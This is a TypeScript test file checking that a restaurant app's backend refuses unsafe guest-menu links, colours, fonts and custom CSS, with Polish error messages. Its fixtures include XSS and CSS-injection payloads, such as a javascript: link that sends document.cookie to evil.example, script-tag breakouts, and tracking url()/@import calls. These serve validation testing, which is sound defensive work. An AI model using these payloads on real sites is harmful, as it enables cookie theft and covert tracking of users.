// What a branch writes for signed-out guests is checked by the backend, which says why in Polish; the pages
// show that text (the branded app's as "Błąd zapisu: …", the QR menu's as it stands).
import { createClient } from '@supabase/supabase-js';
import { afterEach, describe, expect, it } from 'vitest';
import { startLocalBackend } from '../../../local-backend/testing';
import { ADMIN_EMAIL, BRANCH_CENTRUM_ID, DEMO_ORG_ID } from '../../../local-backend/seed/ids';
import { signInForTest } from '@/app/testing';
import { errorText } from '@/app/helpers/backend-errors';
import { fromTable } from '@/app/helpers/backend';
import { supabase } from '@/app/supabase';
import { emptyWhiteLabelForm, saveWhiteLabelApp, whiteLabelSaveErrorText, type WhiteLabelForm } from './white-label';
import { QR_FONT_CSS_HOST, QR_FONT_FILE_HOST } from '../qr-menu/qr-menu-config';

const backend = startLocalBackend();

afterEach(async () => {
  await supabase.auth.signOut({ scope: 'local' }).catch(() => {});
});

const HTTPS_ONLY = 'dozwolony jest tylko adres zaczynający się od https:// (bez spacji i cudzysłowów)';

async function qrLinks(patch: Record<string, string | null>): Promise<string> {
  const { error } = await fromTable('qr_menu_configs')
    .upsert({ organization_id: DEMO_ORG_ID, branch_id: BRANCH_CENTRUM_ID, ...patch }, { onConflict: 'branch_id' })
    .select('*')
    .single();
  return error ? errorText(error) : 'saved';
}

async function brandedApp(patch: Partial<WhiteLabelForm>): Promise<string> {
  const form = { ...emptyWhiteLabelForm(), app_name: 'Velmora', slug: 'velmora-demo', ...patch };
  return saveWhiteLabelApp(form, DEMO_ORG_ID, null).then(
    () => 'saved',
    (e: Error) => whiteLabelSaveErrorText(e.message),
  );
}

describe("the guest menu's links", () => {
  it.each([
    [{ review_url: 'javascript:alert(document.domain)' }, `Link do opinii: ${HTTPS_ONLY}`],
    [{ facebook_url: 'javascript:fetch(`//evil.example/?c=`+document.cookie)' }, `Facebook: ${HTTPS_ONLY}`],
    [{ instagram_url: 'http://instagram.com/lokal' }, `Instagram: ${HTTPS_ONLY}`],
    [{ review_url: 'data:text/html,<script>alert(1)</script>' }, `Link do opinii: ${HTTPS_ONLY}`],
    [{ review_url: 'https://g.page/r/x" onmouseover="alert(1)' }, `Link do opinii: ${HTTPS_ONLY}`],
    [{ facebook_url: 'https://facebook.com/lokal centrum' }, `Facebook: ${HTTPS_ONLY}`],
    [{ review_url: 'https://search.google.com/local/writereview?placeid=ChIJ', facebook_url: 'https://facebook.com/lokal', instagram_url: null }, 'saved'],
    [{ review_url: '', facebook_url: '  ' }, 'saved'],
    [{ primary_color: 'red;}</style><script>alert(1)</script>' }, 'Kolory menu podaj w postaci #RRGGBB'],
    [{ background_color: '#fff' }, 'Kolory menu podaj w postaci #RRGGBB'],
    [{ display_font: "x'); background: url(https://evil.example/" }, 'Nieznana czcionka menu'],
  ])('%j → %s', async (patch, expected) => {
    await signInForTest(ADMIN_EMAIL);
    expect(await qrLinks(patch)).toBe(expected);
  });

  it('a refused link never reaches a guest', async () => {
    await signInForTest(ADMIN_EMAIL);
    expect(await qrLinks({ review_url: 'https://g.page/r/lokal', is_active: 'true' })).toBe('saved');
    await qrLinks({ review_url: 'javascript:alert(1)' });
    const guest = createClient(backend.url, backend.publishableKey, { auth: { persistSession: false, storageKey: 'guest-links' } });
    const { data } = await guest.rpc('qr_menu_get_menu', { p_branch_id: BRANCH_CENTRUM_ID });
    expect((data as { config: { review_url: string } }).config.review_url).toBe('https://g.page/r/lokal');
  });
});

describe("the branded app's styles", () => {
  const FONT_HOSTS = 'URL fontu: dozwolone są tylko adresy https:// hostów czcionek (https://fonts.googleapis.com)';
  const URL_HOSTS = 'Custom CSS: url() może wskazywać tylko hosty czcionek (https://fonts.googleapis.com, https://fonts.gstatic.com)';
  it.each([
    [{ custom_css: '</style><script>alert(1)</script><style>' }, 'Custom CSS nie może zawierać znaczników HTML (znak „<”, np. </style>)'],
    [{ custom_css: '@import url(https://evil.example/track.css);' }, 'Custom CSS nie może zawierać @import — czcionkę wskaż w polu „URL fontu”'],
    [{ custom_css: '@IMPORT "https://fonts.googleapis.com/css2";' }, 'Custom CSS nie może zawierać @import — czcionkę wskaż w polu „URL fontu”'],
    [{ custom_css: 'body { background: url(https://evil.example/pixel.png) }' }, URL_HOSTS],
    [{ custom_css: "body { background: url( 'http://fonts.gstatic.com/x.png' ) }" }, URL_HOSTS],
    [{ custom_css: 'body { background: url(https://fonts.gstatic.com.evil.example/x.png) }' }, URL_HOSTS],
    [{ custom_css: 'body { background: url(//evil.example/x.png) }' }, URL_HOSTS],
    [{ custom_css: 'a { b: \\75rl(https://evil.example/x) }' }, 'Custom CSS nie może zawierać znaku „\\” (sekwencji ucieczki)'],
    [{ custom_css: 'a { background: image-set("https://evil.example/x.png" 1x) }' }, 'Custom CSS nie może zawierać expression(), image-set() ani javascript:'],
    [{ theme: { font_url: 'https://evil.example/track.css' } }, FONT_HOSTS],
    [{ theme: { font_url: 'http://fonts.googleapis.com/css2?family=Inter' } }, FONT_HOSTS],
    [{ theme: { font_url: 'https://fonts.gstatic.com/s/inter.woff2' } }, FONT_HOSTS],
    [{ theme: { font_url: 42 } }, 'URL fontu musi być tekstem'],
    [{ theme: { primary: '#000;} body { background: url(https://evil.example/x)' } }, 'Wartości motywu nie mogą zawierać znaków < > { } ; \\ ani url(), @import, expression()'],
    [{ theme: { font_heading: { nested: true } } }, 'Wartości motywu nie mogą zawierać znaków < > { } ; \\ ani url(), @import, expression()'],
    [
      {
        theme: { font_url: 'https://fonts.googleapis.com/css2?family=Inter:wght@400;700&display=swap', font_heading: "'Playfair Display', serif", radius: '12px' },
        custom_css: ".menu-card { border-radius: 20px }\n@font-face { font-family: X; src: url('https://fonts.gstatic.com/s/x.woff2') }",
      },
      'saved',
    ],
  ])('%j → %s', async (patch, expected) => {
    await signInForTest(ADMIN_EMAIL);
    expect(await brandedApp(patch as Partial<WhiteLabelForm>)).toBe(expected === 'saved' ? 'saved' : `Błąd zapisu: ${expected}`);
  });

  it("the font hosts the server accepts are the app's font hosts, in one table guests may read", async () => {
    const guest = createClient(backend.url, backend.publishableKey, { auth: { persistSession: false, storageKey: 'guest-fonts' } });
    const { data } = await guest.from('guest_font_hosts').select('origin, kind').order('origin');
    expect(data).toEqual([
      { origin: QR_FONT_CSS_HOST, kind: 'stylesheet' },
      { origin: QR_FONT_FILE_HOST, kind: 'file' },
    ]);
    expect((await guest.from('guest_font_hosts').insert({ origin: 'https://evil.example', kind: 'file' })).error).not.toBeNull();
  });
});
